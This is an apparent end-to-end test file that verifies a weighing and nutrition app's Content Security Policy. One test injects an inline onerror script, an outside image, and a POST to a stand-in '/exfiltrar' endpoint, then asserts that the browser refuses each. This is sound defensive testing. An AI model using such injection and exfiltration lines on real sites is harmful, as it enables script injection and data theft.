// The page's content security policy in the built app: a build with the report switch on walks
// through every screen, sheet and photo view, runs the vision models, a weighing and a PDF export,
// and the policy refuses nothing; while a markup mistake's script, an outside image and a request
// to any other server are refused.
import { readFileSync, rmSync } from "node:fs";
import { dirname, join } from "node:path";
import { fileURLToPath } from "node:url";
import type { Page } from "playwright-core";
import { afterAll, afterEach, beforeAll, describe, expect, inject, it } from "vitest";
import { contentSecurityPolicy } from "../src/content-policy";
import { type AppSession, openApp, patientAction, removeUser } from "./harness";
import { buildAndServeApp, e2eTmpDir, type ServedApp } from "./harness/app";
import { pair, showTab, simulateTanita, stage, tab } from "./harness/app-flows";
import { takeFrontPhotoLive, writeFakeCameraFile } from "./harness/camera";
import { patientWithPhotos, seedPatientsScript } from "./harness/platform-data";
import {
  createAccount,
  ownSeedsScript,
  signInThroughForm,
  uniqueEmail,
  waitForAdmission,
} from "./harness/session";

const root = join(dirname(fileURLToPath(import.meta.url)), "..");
const outDir = e2eTmpDir(root, `content-policy-${process.pid}`);
const PHOTO = readFileSync(join(root, "e2e/fixtures/photos/basketball1.png"));

let reportsApp: ServedApp;
let cameraFile = "";

beforeAll(async () => {
  cameraFile = await writeFakeCameraFile("basketball1-policy");
  reportsApp = await buildAndServeApp(root, outDir, {
    VITE_SIMULATED_SCALES: "true",
    VITE_REPORTS_ENABLED: "true",
    VITE_BACKEND_URL: inject("backendUrl"),
    VITE_BACKEND_PUBLIC_KEY: inject("backendKey"),
    VITE_PLATFORM_WEB_URL: inject("platformWebUrl"),
  });
}, 180_000);

afterAll(async () => {
  await reportsApp?.stop();
  rmSync(outDir, { recursive: true, force: true });
});

function policyOf(page: Page): Promise<string | null> {
  return page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute("content", { timeout: 5_000 });
}

/** Opens a photo view from the photos screen and closes it again with its own button or Escape. */
async function visit(page: Page, open: () => Promise<void>, name: string | RegExp, close?: string) {
  await open();
  const view = page.getByRole("dialog", { name });
  await view.waitFor();
  if (close) await view.getByRole("button", { name: close, exact: true }).click();
  else await page.keyboard.press("Escape");
  await view.waitFor({ state: "detached" });
}

describe("content security policy", () => {
  let app: AppSession | undefined;
  let accountEmail: string | undefined;
  afterEach(async () => {
    await app?.close();
    if (accountEmail) await removeUser(accountEmail).catch(() => {});
    app = undefined;
    accountEmail = undefined;
  });

  it("carries the policy for its own backend, and refuses injected script, outside images and other servers", async () => {
    app = await openApp();
    const { page } = app;
    expect(await policyOf(page)).toBe(contentSecurityPolicy({ backendUrl: inject("backendUrl") }));
    const outcome = await page.evaluate(async () => {
      // A markup mistake: an inline handler in text that reached the page unescaped.
      document.body.insertAdjacentHTML("beforeend", '<img src="/nada.png" onerror="window.__ran = true">');
      const image = new Image();
      image.src = "http://127.0.0.1:9/pixel.png";
      document.body.append(image);
      let fetched = "sent";
      try {
        await fetch("http://127.0.0.1:9/exfiltrar", { method: "POST", body: "x" });
      } catch {
        fetched = "refused";
      }
      await new Promise((resolve) => setTimeout(resolve, 0));
      return { ran: (window as { __ran?: boolean }).__ran ?? false, fetched };
    });
    expect(outcome).toEqual({ ran: false, fetched: "refused" });
    await expect
      .poll(() => [...app!.policyViolations].sort())
      .toEqual([
        "connect-src http://127.0.0.1:9/exfiltrar",
        "img-src http://127.0.0.1:9/pixel.png",
        expect.stringMatching(/^script-src-attr inline/),
      ]);
  });

  it("refuses nothing while the app is used from the login to every screen, sheet and photo view", async () => {
    const account = await createAccount();
    accountEmail = account.email;
    const email = uniqueEmail("paciente");
    const nome = "Íris Moreno";
    app = await openApp({
      appUrl: reportsApp.url,
      args: [
        "--use-fake-device-for-media-stream",
        "--use-fake-ui-for-media-stream",
        `--use-file-for-fake-video-capture=${cameraFile}`,
      ],
      viewport: { width: 640, height: 740 },
      initScript: `${seedPatientsScript([
        { id: "p_policy1", nome, email, sexo: "F", alturaCm: 168, dataNascimento: "1990-05-20" },
      ])}\n${ownSeedsScript(account.id)}`,
    });
    const { page } = app;
    page.on("dialog", (dialog) => void dialog.accept());

    // Login screen with its logo video, and the contact dialog.
    await page.getByRole("heading", { name: "Entrar" }).waitFor();
    await page.getByRole("button", { name: "💬 Entrar em contato" }).click();
    await page
      .getByRole("dialog", { name: "Fale com a gente" })
      .getByRole("button", { name: "Cancelar" })
      .click();
    await signInThroughForm(app, account.email, account.password);
    await waitForAdmission(app);

    // Pacientes, with the patient form.
    await showTab(page, "Pacientes");
    await page.getByRole("button", { name: "Novo paciente" }).click();
    const form = page.getByRole("dialog", { name: "Novo Paciente" });
    await form.waitFor();
    await page.keyboard.press("Escape");
    await form.waitFor({ state: "hidden" });

    // Photos: grid from signed addresses, detail, comparison, measurements, capture guide and camera.
    await patientWithPhotos(account, nome, email, [
      { type: "frente", day: 3, bytes: PHOTO },
      { type: "lateral", day: 4, bytes: PHOTO },
      { type: "lateral", day: 8, bytes: PHOTO },
    ]);
    await patientAction(page, nome, "Fotos de evolução de");
    const screen = page.getByRole("dialog", { name: "Fotos de evolução" });
    await expect
      .poll(() =>
        screen
          .locator(".photo-tile img")
          .evaluateAll((images) => images.map((image) => (image as HTMLImageElement).naturalWidth > 0)),
      )
      .toEqual([true, true, true]);
    const firstTile = screen.locator(".photo-tile").first();
    await visit(page, () => firstTile.getByRole("button", { name: /^Abrir foto/ }).click(), / · /, "Voltar");
    await visit(
      page,
      () => screen.getByRole("button", { name: "🔀 Comparar evolução Lateral (2 fotos)" }).click(),
      "Comparar Lateral",
    );
    await screen.getByRole("button", { name: "📐 Medidas corporais por foto (frente + lateral)" }).click();
    const anthropometry = page.getByRole("dialog", { name: "📐 Medidas por foto" });
    await anthropometry.getByRole("button", { name: "📐 Calcular medidas" }).click();
    // The pose model and the segmenter run in the page: WebAssembly under the policy.
    await anthropometry.getByRole("button", { name: "📐 Calcular novamente" }).waitFor({ timeout: 60_000 });
    await page.keyboard.press("Escape");
    await anthropometry.waitFor({ state: "detached" });
    await takeFrontPhotoLive(page, screen);
    // Blurred, analysed and uploaded: a fourth tile.
    await expect.poll(() => screen.locator(".photo-tile").count(), { timeout: 60_000 }).toBe(4);
    await screen.getByRole("button", { name: "Fechar" }).click();
    await screen.waitFor({ state: "detached" });

    // Select the patient, pair on Balanças (chooser and pairing sheets) and weigh on Pesagem.
    await showTab(page, "Pacientes");
    await page.getByRole("button", { name: `Selecionar ${nome}` }).click();
    await expect.poll(() => tab(page, "Início").getAttribute("aria-selected")).toBe("true");
    await pair(page, "Tanita RD-545");
    await simulateTanita(page, (sim) => {
      sim.rd545.options.weightKg = 61.7;
      sim.rd545.options.stepOnDelayMs = 2500;
    });
    await showTab(page, "Pesagem");
    await page.getByRole("button", { name: "Iniciar pesagem" }).click();
    await stage(page).and(page.locator('[data-phase="waiting-user"]')).waitFor({ timeout: 30_000 });
    // The weighing help sheet over the live stage, with its pictures.
    await page.getByRole("button", { name: "❓ Como pesar corretamente" }).click();
    await page.getByRole("button", { name: "Próximo" }).click();
    await page.keyboard.press("Escape");
    const send = page.getByRole("dialog", { name: "Enviar pra Kelvora App?" });
    await send.waitFor({ timeout: 30_000 });
    await send.getByRole("button", { name: "☁ Enviar" }).click();
    await page.locator("#detail-title").waitFor({ timeout: 10_000 });

    // The report: format sheet, the page drawn by html2canvas and written by jspdf, downloaded.
    await page.getByRole("button", { name: "📄 Exportar PDF" }).click();
    const download = page.waitForEvent("download", { timeout: 60_000 });
    await page
      .getByRole("dialog", { name: "Escolha o formato" })
      .getByRole("button", { name: /Detalhado/ })
      .click();
    expect((await download).suggestedFilename()).toMatch(/\.pdf$/);
    await page.getByRole("button", { name: "Voltar", exact: true }).click();

    // Início with the new weighing, Pesagem with its chart, Dúvidas with the manual, and out.
    await showTab(page, "Início");
    await page.locator(".recent-row").first().waitFor();
    await showTab(page, "Pesagem");
    await tab(page, "Dúvidas").click();
    await page.getByRole("heading", { name: "Manual do KelvoraSync" }).waitFor();
    // Logging out restarts the page into the login screen.
    await page.locator("#header-actions .user-chip").click();
    await page.getByRole("heading", { name: "Entrar" }).waitFor({ timeout: 15_000 });

    expect(app.policyViolations).toEqual([]);
    expect(app.consoleLines.filter((line) => /Content Security Policy/i.test(line))).toEqual([]);
    expect(app.pageErrors).toEqual([]);
    expect(app.outsideRequests).toEqual([]);
  }, 240_000);
});
